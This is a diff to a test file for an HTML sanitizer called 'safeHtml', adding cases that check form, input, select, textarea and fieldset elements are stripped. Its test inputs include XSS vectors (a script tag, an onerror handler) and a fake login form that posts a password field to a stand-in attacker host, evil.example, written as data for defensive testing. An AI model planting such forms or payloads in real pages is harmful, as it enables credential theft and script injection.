@@ -56,6 +56,23 @@ describe('safeHtml', () => {
     ['a script', '<b>Sí</b><script>alert(1)</script>', '<b>Sí</b>'],
     ['an event handler', '<img src="x" onerror="alert(1)">', '<img src="x">'],
     [
+      'a form that posts elsewhere, with its fields',
+      '<form action="https://evil.example/login" method="post"><p>Clave:</p>' +
+        '<input name="pw" type="password"><button formaction="https://evil.example">Enviar</button></form>',
+      '<p>Clave:</p>Enviar',
+    ],
+    [
+      'a lone input box and a search field',
+      '<p>Escriba <input type="text" placeholder="correo"> aquí</p><isindex>',
+      '<p>Escriba  aquí</p>',
+    ],
+    [
+      'a select with its options, a text area and a field set',
+      '<fieldset><legend>Datos</legend><select name="s"><option>uno</option></select>' +
+        '<textarea name="t">nota</textarea><datalist><option value="x"></option></datalist></fieldset>',
+      'Datosunonota',
+    ],
+    [
       'nothing from plain formatting',
       '<p>La <b>señal</b> <i>R-1</i></p>',
       '<p>La <b>señal</b> <i>R-1</i></p>',
